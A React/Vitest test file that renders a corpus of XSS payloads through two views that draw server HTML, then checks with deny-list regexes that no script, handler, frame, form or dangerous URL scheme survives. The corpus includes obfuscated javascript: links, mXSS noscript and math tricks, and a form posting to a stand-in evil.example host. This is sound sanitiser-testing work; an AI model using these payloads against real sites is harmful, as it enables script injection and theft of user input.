/*
 * Renders hostile HTML snippets through each view listed in a table and inspects the DOM that
 * results. Every view and snippet pair becomes one test: the view is mounted with the snippet as
 * its server text, the test waits for the visible word, scans the tree for banned tags, attributes
 * and URL schemes, then clicks each element. Many snippets signal that they ran by setting
 * window.__pwned, so that global is shared between the tests and is cleared after each one. The QR
 * view takes its text from a mutable settings object, which the set-up hook must install before
 * the first render.
 */
import { render } from '@testing-library/react';
import { afterEach, beforeAll, describe, expect, it } from 'vitest';
import { SingleNewsCubit } from '../../../domain/bloc/single_news/single_news_cubit';
import { News } from '../../../domain/models/news/news';
import { minimalUISettingsJson } from '../../../domain/models/ui_settings/fixtures.testkit';
import { UISettings } from '../../../domain/models/ui_settings/ui_settings';
import type { NewsRepo } from '../../../domain/repo/news/news_repo';
import { HolderProvider } from '../../../platform/state/react';
import { QRDescription } from '../qr/qr_stack_page';
import { NewsPromoModal } from './news_promo_modal';

// Every view that draws server HTML, fed a corpus of hostile markup: nothing that runs script,
// loads a frame, submits, restyles or redirects may reach the DOM.

const corpus: readonly (readonly [string, string])[] = [
  ['script tag', '<p>Текст</p><script>window.__pwned = 1</script>'],
  ['uppercase script', '<SCRIPT SRC="https://evil.example/x.js"></SCRIPT><p>Текст</p>'],
  ['on* handlers', '<p onclick="window.__pwned=1" onmouseover="window.__pwned=1">Текст</p>'],
  ['img onerror', '<img src="https://x.example/a.png" onerror="window.__pwned=1"><p>Текст</p>'],
  ['javascript link', '<a href="javascript:window.__pwned=1">Текст</a>'],
  ['javascript link with entities', '<a href="jav&#x61;script&colon;window.__pwned=1">Текст</a>'],
  ['javascript link with a tab', '<a href="java\tscript:window.__pwned=1">Текст</a>'],
  ['svg onload', '<svg onload="window.__pwned=1"><circle r="5"/></svg><p>Текст</p>'],
  [
    'svg animate href',
    '<svg><a><animate attributeName="href" values="javascript:alert(1)"/></a></svg><p>Текст</p>',
  ],
  [
    'iframe',
    '<iframe src="https://evil.example" srcdoc="<script>parent.__pwned=1</script>"></iframe><p>Текст</p>',
  ],
  [
    'object and embed',
    '<object data="https://evil.example/x.swf"></object><embed src="javascript:1"><p>Текст</p>',
  ],
  [
    'style expression',
    '<p style="width: expression(window.__pwned=1); background:url(javascript:1)">Текст</p>',
  ],
  [
    'style tag',
    '<style>@import "https://evil.example/x.css"; p { background: url(javascript:1) }</style><p>Текст</p>',
  ],
  ['data url link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Текст</a>'],
  ['data url image', '<img src="data:image/svg+xml,<svg onload=alert(1)>"><p>Текст</p>'],
  [
    'form action',
    '<form action="https://evil.example/steal"><input name="code"><button>Текст</button></form>',
  ],
  ['button formaction', '<button formaction="javascript:window.__pwned=1">Текст</button>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>Текст</p>'],
  ['base href', '<base href="https://evil.example/"><a href="/login">Текст</a>'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css"><p>Текст</p>'],
  [
    'mXSS noscript',
    '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">Текст</p></noscript>',
  ],
  ['template', '<template><script>window.__pwned=1</script></template><p>Текст</p>'],
  [
    'math',
    '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=1></style></mglyph></table></mtext></math><p>Текст</p>',
  ],
  ['srcset and data attributes', '<img srcset="javascript:1 1x" data-x="1"><p>Текст</p>'],
];

/**
 * Anchored at both ends, so only whole names match: 'a' and 'img' pass although 'animate' is
 * banned. The parser lower-cases HTML tag names, so an upper-case SCRIPT tag is matched here too.
 */
const bannedTag =
  /^(script|style|iframe|frame|frameset|object|embed|applet|form|input|button|textarea|select|svg|math|link|meta|base|template|noscript|animate|set)$/;
/**
 * href and src are absent because ordinary links and pictures are allowed; their values are judged
 * by URL scheme instead.
 */
const bannedAttribute = /^(on.*|style|srcdoc|srcset|action|formaction|xlink:href|target)$/;

/** What in the rendered tree could run script, load a frame, submit, restyle or redirect. */
function executableLeft(root: Element): string[] {
  // Collects every hit instead of stopping at the first, so a failed comparison with the empty
  // list shows all that got through. The root itself is not inspected, only its descendants.
  const found: string[] = [];
  for (const el of root.querySelectorAll('*')) {
    if (bannedTag.test(el.localName)) found.push(`<${el.localName}>`);
    for (const attr of el.attributes) {
      if (bannedAttribute.test(attr.name.toLowerCase())) found.push(`${el.localName}[${attr.name}]`);
      // Control characters and whitespace are dropped by URL parsing, so they hide nothing here.
      const value = attr.value.replace(/[\s\p{Cc}]/gu, '').toLowerCase();
      // Runs on each attribute, not just href. A link written as java, tab, script: has already
      // lost its tab here and matches as javascript:, while entities were decoded by the parser.
      // The colon is required, so a plain value such as 'data' is no hit.
      if (/^(javascript|vbscript|data|livescript):/.test(value))
        found.push(`${el.localName}[${attr.name}=${value}]`);
    }
  }
  return found;
}

/**
 * Each key names a test group and each function mounts one view with the given markup and returns
 * its container. A further view that draws server HTML gets the whole corpus by adding an entry
 * here.
 */
const views: Record<string, (html: string) => HTMLElement> = {
  'the news sheet': (html) => {
    const news = News.fromJson({
      uuid: 'n-1',
      title: 'Новость',
      images: [],
      sales_points: [],
      is_html: true,
      full_description: html,
    });
    // The cast lets an object with one method act as the repository. It answers asynchronously, so
    // the text may be missing right after render.
    const repo = { retrieveNews: async () => news } as unknown as NewsRepo;
    const cubit = new SingleNewsCubit('n-1', repo);
    return render(
      <HolderProvider holders={[cubit]}>
        <NewsPromoModal />
      </HolderProvider>,
    ).container;
  },
  'the QR tab description': (html) => {
    // Has to be set before render, because the component reads the description while it renders.
    settings.qrCodeDescription = html;
    return render(<QRDescription />).container;
  },
};

/**
 * Declared below the functions that use it, which works because they run only inside tests, after
 * the module has been evaluated.
 */
const settings = { qrCodeDescription: '' };

beforeAll(() => {
  const ui = UISettings.fromJson(minimalUISettingsJson());
  // The QR description is read from the process-wide settings at render time.
  Object.defineProperty(ui, 'qrCodeDescription', { get: () => settings.qrCodeDescription });
  UISettings.initializeUISettings(ui);
});

afterEach(() => {
  // Without this, one payload that fired would make the tests after it fail as well.
  delete (window as { __pwned?: number }).__pwned;
});

describe.each(Object.keys(views))('%s with hostile server HTML', (view) => {
  it.each(corpus)('%s: nothing executable survives, the text does', async (_case, html) => {
    const root = views[view](html);
    // Polls because the news sheet gets its item through a promise. It also keeps the scan
    // meaningful: a view that rendered nothing would otherwise pass with an empty list.
    await expect.poll(() => root.textContent).toContain('Текст');
    expect(executableLeft(root)).toEqual([]);
    // Clicking sets off handlers and script links that the scan might not recognise. The optional
    // call skips elements without a click method, such as SVG ones.
    for (const el of root.querySelectorAll('*')) (el as HTMLElement).click?.();
    expect((window as { __pwned?: number }).__pwned).toBeUndefined();
  });
});
